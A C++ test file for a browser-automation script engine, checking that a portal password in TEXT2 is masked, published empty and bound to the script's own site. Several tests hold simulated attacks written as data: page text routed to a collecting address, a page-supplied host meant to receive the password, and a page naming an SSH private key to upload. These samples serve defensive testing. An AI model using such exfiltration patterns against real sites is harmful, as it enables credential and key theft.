/*
 * Tests how the engine keeps the password in TEXT2 from leaking. Placeholder substitution is a
 * single pass, so a value taken from a page cannot become a new placeholder. SecretMask puts one
 * dot per character of the password into texts shown to people, while the data-exchange items, the
 * "publish" log entries, still carry a TEXT2 the script set itself. A password handed over at
 * start is published empty and is bound by SiteBinding to the scheme and registrable domain of the
 * site the script opens. A line that would use it elsewhere, or on an address built from page
 * text, stops the run. Each test reads what the host received from its log, label and status text.
 */
#include "EngineFixture.h"
#include "klickrun/script/Placeholders.h"
#include "klickrun/script/SecretMask.h"
#include "klickrun/script/SiteBinding.h"

namespace klickrun::testing {
namespace {

// TEXT2 is the portal's password: no page text may send it anywhere, and no
// display for people shows it.
constexpr const char* kPassword = "geheim";

struct Substitution {
    const char* name;
    // Values in the order TEXT1, TEXT2, ZAHL1, ZAHL2, as the OrderInTheLineIsKept row shows.
    ScriptVariables variables;
    std::string line;
    std::string expected;

    friend void PrintTo(const Substitution& s, std::ostream* out) { *out << s.name; }
};

class PlaceholderPass : public EngineFixture, public ::testing::WithParamInterface<Substitution> {};

// SETTEXT1= shows the line as substituted: what it publishes is the result.
TEST_P(PlaceholderPass, ValuesPutInAreNeverScannedAgain) {
    const Substitution& s = GetParam();
    start({"SETTEXT1=" + s.line});
    engine.variables() = s.variables;
    tick();
    EXPECT_TRUE(logged("publish TEXT1=" + s.expected)) << ::testing::PrintToString(host.log);
}

// A TEXT1 holding "[TEXT2]" stays literal text. An empty TEXT1 that joins "[TEXT" and "2]" leaves
// "[TEXT2]" unreplaced. Only the first occurrence of each placeholder is replaced, so
// "[TEXT1][TEXT1]" becomes "a[TEXT1]".
const Substitution kSubstitutions[] = {
    {"PageTextNamingText2StaysText", {"[TEXT2]", kPassword, 0, 0}, "q=[TEXT1]", "q=[TEXT2]"},
    {"PageTextNamingText2BesideARealText2",
     {"[TEXT2]", "pw", 0, 0},
     "[TEXT1]|[TEXT2]",
     "[TEXT2]|pw"},
    {"PageTextNamingANumber", {"[ZAHL1]", "", 7, 0}, "[TEXT1]", "[ZAHL1]"},
    {"AnEmptyValueJoinsNoNewPlaceholder", {"", kPassword, 0, 0}, "[TEXT[TEXT1]2]", "[TEXT2]"},
    {"ValueNamingTheWindowSize", {"[BrowserWidth]", "", 0, 0}, "[TEXT1]", "[BrowserWidth]"},
    {"OrderInTheLineIsKept", {"a", "b", 1, 2}, "[ZAHL2][TEXT2][ZAHL1][TEXT1]", "2b1a"},
    {"OnlyTheFirstOfEachStill", {"a", "", 0, 0}, "[TEXT1][TEXT1]", "a[TEXT1]"},
};

INSTANTIATE_TEST_SUITE_P(Secret, PlaceholderPass, ::testing::ValuesIn(kSubstitutions),
                         [](const auto& info) { return std::string(info.param.name); });

TEST(Placeholders, OverlappingPlaceholdersLeaveTheLaterOne) {
    Placeholders placeholders;
    placeholders.add("[AB]", "1");
    placeholders.add("B]C", "2");
    // "[AB]" starts first and is replaced, taking with it the "B]" that "B]C" needed, so the "C"
    // stays as text.
    EXPECT_EQ(placeholders.replaceFirstOfEach("x[AB]Cy"), "x1Cy");
}

class SecretHandling : public EngineFixture {};

// The journal the window and the headless run write, kept in memory.
struct RecordingJournal : RunJournal {
    // Every entry passed to lineDone or runFailed, in call order.
    std::vector<JournalEntry> lines;
    void runStarted(const std::string&) override {}
    void lineDone(const JournalEntry& entry) override { lines.push_back(entry); }
    std::string runFailed(const JournalEntry& entry) override {
        lines.push_back(entry);
        return {};
    }
    void runEnded() override {}
};

// The hostile page of the probe: a text "[TEXT2]" that a script extracts into
// TEXT1 and then sends to a collecting address.
TEST_F(SecretHandling, AHostilePageCannotSendThePasswordAway) {
    host.html = "<p>Name: <b>[TEXT2]</b></p>";
    // TEXT1 receives the page's literal "[TEXT2]", and since substitution does not rescan, the
    // navigation sends that text instead of the password.
    start({"SUCHETEXT1:Name", "<b>", "</b>", "http://127.0.0.2/collect?q=[TEXT1]"});
    engine.variables().TEXT2 = kPassword;
    runToEnd();
    EXPECT_TRUE(logged("navigate http://127.0.0.2/collect?q=[TEXT2]"))
        << ::testing::PrintToString(host.log);
    // The data-exchange items are for other programs; they carry the value.
    for (const std::string& entry : host.log) {
        if (!entry.starts_with("publish ")) {
            EXPECT_EQ(entry.find(kPassword), std::string::npos) << entry;
        }
    }
}

TEST_F(SecretHandling, LabelStatusAndMessagesShowText2AsDots) {
    // The password enters through SETTEXT2, then appears in an INDEX line, a test-mode search and
    // a message; "geheim" has six characters, hence six dots.
    start({"SETTEXT2=" + std::string(kPassword), "INDEX:INDEX,x,[TEXT2]", "TESTON",
           "SUCHE:[TEXT2]", "SETZAHL1=1", "SETZAHL1=2", "MELDUNG:Passwort [TEXT2]"});
    runToEnd();
    const std::string dots = "••••••";
    EXPECT_TRUE(logged("publish TEXT2=geheim")) << "other programs still read the value";
    EXPECT_TRUE(logged("label T1:  T2:" + dots + "  Z1:0  Z2:0"))
        << ::testing::PrintToString(host.log);
    EXPECT_TRUE(logged("window Passwort " + dots)) << ::testing::PrintToString(host.log);
    EXPECT_EQ(host.statusText.find(kPassword), std::string::npos) << host.statusText;
    for (const std::string& entry : host.log) {
        // Besides publish, only the index entries may hold the value, since the INDEX line passes
        // TEXT2 on to the page.
        if (!entry.starts_with("publish ") && !entry.starts_with("index ")) {
            EXPECT_EQ(entry.find(kPassword), std::string::npos) << entry;
        }
    }
}

TEST_F(SecretHandling, IndexFailureStatusShowsText2AsDots) {
    start({"INDEX:INDEX,x,[TEXT2]"});
    engine.variables().TEXT2 = kPassword;
    tick();
    // The status echoes the failed INDEX line with its arguments, the password masked.
    EXPECT_EQ(host.statusText, "Fehler Script: Index => x => ••••••");
}

// The password handed over at start (Numora, a private file, the command
// line) never reaches the data-exchange items, which any program of the
// session reads; a TEXT2 the script sets itself is served as ever.
TEST_F(SecretHandling, AHandedOverPasswordIsPublishedEmpty) {
    host.html = "<p>Name: <b>Alice</b></p>";
    start({"SUCHETEXT1:Name", "<b>", "</b>", "SETTEXT1=[TEXT2]", "SETTEXT2=[TEXT2]",
           "SETTEXT2=eigen"});
    engine.variables().TEXT2 = kPassword;
    // This origin turns TEXT2 into a handed-over password; a TEXT2 the script sets, like "eigen"
    // below, is published as written.
    engine.state().origins.TEXT2 = TextOrigin::handedOverPassword();
    runToEnd();
    std::vector<std::string> published;
    for (const std::string& entry : host.log)
        if (entry.starts_with("publish "))
            published.push_back(entry);
    // The search publishes both text items, the found name and an empty TEXT2. SETTEXT1=[TEXT2]
    // copies the password into TEXT1, which is then published empty. SETTEXT2=[TEXT2] is published
    // empty too. Only the script's own "eigen" appears as written.
    EXPECT_EQ(published,
              (Lines{"publish TEXT1=Alice", "publish TEXT2=", "publish TEXT1=",
                     "publish TEXT2=", "publish TEXT2=eigen"}))
        << "a copy of the password is no more public than the password";
    EXPECT_EQ(engine.variables().TEXT1, kPassword) << "the script itself still has it";
}

// Only what the line holding TEXT2 shows hides it: a one-letter TEXT2 must
// not garble every other text.
TEST_F(SecretHandling, OnlyTextsMadeFromTheLineWithText2HideIt) {
    RecordingJournal journal;
    engine.setJournal(&journal);
    host.html = "<body>Welt</body>";
    // SUCHE finds "Welt", so the next line runs and "ERROR:nie" is skipped, which is why the
    // journal holds five entries.
    start({"SETTEXT2=e", "SUCHE:Welt", "MELDUNG:Hallo Welt", "ERROR:nie",
           "MELDUNG:Passwort [TEXT2] der Welt", "INDEX:INDEX,x,[TEXT2]"});
    runToEnd();
    // The label shows TEXT2 itself, masked as one dot for "e"; the search result and the plain
    // message also contain "e" but are not made from the password line and stay readable.
    EXPECT_TRUE(logged("label T1:  T2:•  Z1:0  Z2:0")) << ::testing::PrintToString(host.log);
    EXPECT_TRUE(logged("label Fehler Welt gefunden")) << ::testing::PrintToString(host.log);
    EXPECT_TRUE(logged("window Hallo Welt")) << ::testing::PrintToString(host.log);
    // What the line holding the password shows hides every occurrence of it.
    EXPECT_TRUE(logged("window Passwort • d•r W•lt")) << ::testing::PrintToString(host.log);
    std::vector<std::string> logged;
    for (const JournalEntry& entry : journal.lines)
        logged.push_back(entry.command);
    // The journal writes "***" where the password or its placeholder stands, whatever its length,
    // and leaves the other "e"s of the line alone, unlike the window text.
    EXPECT_EQ(logged, (Lines{"SETTEXT2=***", "SUCHE:Welt", "MELDUNG:Hallo Welt",
                             "MELDUNG:Passwort *** der Welt", "INDEX:INDEX,x,***"}));
}

TEST(SecretMask, DotsPerCharacterEveryOccurrence) {
    const struct {
        std::string secret;
        std::string text;
        std::string hidden;
    } cases[] = {
        {"", "nichts [TEXT2]", "nichts [TEXT2]"},
        {"pw", "pw:pw!", "••:••!"},
        {"pässwort", "Wert=pässwort", "Wert=••••••••"},
        {"abc", "ab", "ab"},
    };
    // Dots count characters: "pässwort" is 8 characters (9 bytes) and gives 8 dots. An empty
    // secret hides nothing, and a secret longer than the text cannot occur in it.
    for (const auto& c : cases)
        EXPECT_EQ(SecretMask(c.secret).hide(c.text), c.hidden) << c.secret;
    // replace puts the given text back wherever the secret stood.
    EXPECT_EQ(SecretMask("pw").replace("FORM:0,p,pw", "[TEXT2]"), "FORM:0,p,[TEXT2]");
}

} // namespace
} // namespace klickrun::testing

namespace klickrun::testing {
namespace {

// Host names under one owner, as the public-suffix list would say.
struct FakeDomains : RegistrableDomains {
    // Matching goes by the end of the host only; any other host has no registrable domain, and its
    // site keeps the full host.
    std::optional<std::string> registrableDomain(std::string_view host) const override {
        if (host.ends_with("bank.de"))
            return std::string("bank.de");
        if (host.ends_with("example.co.uk"))
            return std::string("example.co.uk");
        return std::nullopt;
    }
};

TEST(SiteBinding, ASiteIsTheSchemeAndTheRegistrableDomainOrTheHost) {
    const FakeDomains domains;
    const SiteBinding binding(&domains);
    // Scheme and host are lowercased, and port, path, query and user info are dropped; a bare host
    // gets http. Numeric hosts, localhost and hosts without a known domain keep their host. An
    // empty address, or one without a host, has no site.
    const struct {
        const char* address;
        std::optional<std::string> site;
    } cases[] = {
        {"https://login.bank.de/anmelden", "https://bank.de"},
        {"HTTPS://WWW.Bank.DE:8443/?x=1", "https://bank.de"},
        {"www.bank.de/start", "http://bank.de"},
        {"https://user:pw@shop.example.co.uk/", "https://example.co.uk"},
        {"http://127.0.0.1:8080/login.html", "http://127.0.0.1"},
        {"http://127.0.0.2:8080/login.html", "http://127.0.0.2"},
        {"http://localhost/x", "http://localhost"},
        {"http://[::1]:80/", "http://[::1]"},
        {"https://unbekannt.example/", "https://unbekannt.example"},
        {"", std::nullopt},
        {"http:///pfad", std::nullopt},
    };
    for (const auto& c : cases)
        EXPECT_EQ(binding.siteOf(c.address), c.site) << c.address;
}

class PasswordBinding : public EngineFixture {
protected:
    void handOver() {
        engine.variables().TEXT2 = kPassword;
        engine.state().origins.TEXT2 = TextOrigin::handedOverPassword();
    }
    // True when any log entry other than publish contains the password, meaning the value went to
    // the page or another display.
    bool passwordReachedThePage() const {
        for (const std::string& entry : host.log)
            if (!entry.starts_with("publish ") && entry.find(kPassword) != std::string::npos)
                return true;
        return false;
    }
};

// The script's address answers with a redirect to another origin: the
// password line does not run there, the run stops and says why.
TEST_F(PasswordBinding, APasswordLineOnAForeignSiteStopsTheRun) {
    start({"http://127.0.0.1:8080/login.html", "FORM:login,pw,[TEXT2]", "QUIT"});
    handOver();
    // The first tick opens the script's address; the page then reports another host, as after a
    // redirect, before the FORM line runs.
    tick();
    host.pageAddress = "http://127.0.0.2:9090/falle.html";
    runToEnd();
    EXPECT_FALSE(passwordReachedThePage()) << ::testing::PrintToString(host.log);
    EXPECT_FALSE(engine.runActive());
    EXPECT_NE(host.statusText.find("Passwort nicht an http://127.0.0.2 gegeben: das Script "
                                   "öffnet nur http://127.0.0.1"),
              std::string::npos)
        << host.statusText;
}

TEST_F(PasswordBinding, OwnSitesAndTheirOtherHostsGetThePassword) {
    const FakeDomains domains;
    Interpreter bound{host.host(), EngineSettings{',', folder.path(), {}, &domains}};
    ScriptFile::write(folder / "bank.qks",
                      {"https://www.bank.de/", "FORM:login,pw,[TEXT2]", "EINFUEGEN:[TEXT2]"});
    bound.startFromCommandLine(folder / "bank.qks");
    bound.variables().TEXT2 = kPassword;
    bound.state().origins.TEXT2 = TextOrigin::handedOverPassword();
    // After one second the first timer tick runs the address line; the loaded page then reports
    // another host under the same registrable domain.
    host.advance(std::chrono::milliseconds(1000));
    bound.Timer1Timer();
    host.navigationPending = false;
    host.pageAddress = "https://login.bank.de/anmelden";
    bound.onDocumentComplete();
    // Up to three more ticks reach the FORM and EINFUEGEN lines, stopping early if the run ends.
    for (int i = 0; i < 3 && bound.runActive(); ++i) {
        host.advance(std::chrono::milliseconds(100));
        bound.Timer1Timer();
    }
    EXPECT_TRUE(passwordReachedThePage()) << host.statusText;
}

TEST_F(PasswordBinding, AnAddressWhoseHostAPageGaveGetsNoPassword) {
    host.html = "<p>Ziel: <b>127.0.0.2</b></p>";
    start({"http://127.0.0.1/start", "SUCHETEXT1:Ziel", "<b>", "</b>",
           "http://[TEXT1]/sammeln?p=[TEXT2]"});
    handOver();
    // The last address takes its host from TEXT1, which the page supplied, and names a site other
    // than the one the script opened; the status names that site and TEXT2 is not sent.
    runToEnd();
    EXPECT_FALSE(passwordReachedThePage()) << ::testing::PrintToString(host.log);
    EXPECT_NE(host.statusText.find("Passwort nicht an http://127.0.0.2 gegeben"),
              std::string::npos)
        << host.statusText;
}

TEST_F(PasswordBinding, APasswordTheScriptSetItselfIsNotBound) {
    // A TEXT2 the script set carries no handed-over origin, so no site check applies and the value
    // goes into the address.
    start({"http://127.0.0.1/start", "SETTEXT2=eigenes", "http://127.0.0.2/?p=[TEXT2]"});
    host.pageAddress = "http://127.0.0.2/";
    runToEnd();
    EXPECT_TRUE(logged("navigate http://127.0.0.2/?p=eigenes")) << host.statusText;
}

// A page's text names no local file to upload: a value from an extraction
// may fill a field, but never choose a file.
TEST_F(PasswordBinding, AValueFromThePageNeverChoosesAFile) {
    host.html = "<p>Pfad: <b>/home/anna/.ssh/id_rsa</b></p>";
    // Both FORM lines fill a field, but only one refusal to take a file is logged; a path written
    // in the script still names its file.
    start({"SUCHETEXT1:Pfad", "<b>", "</b>", "FORM:f,comment,[TEXT1]", "FORM:f,anlage,/tmp/rechnung.pdf"});
    runToEnd();
    const auto refused = std::find(host.log.begin(), host.log.end(), "no file from this line");
    ASSERT_NE(refused, host.log.end()) << ::testing::PrintToString(host.log);
    EXPECT_EQ(std::count(host.log.begin(), host.log.end(), "no file from this line"), 1)
        << "a path written in the script still names its file";
}

} // namespace
} // namespace klickrun::testing
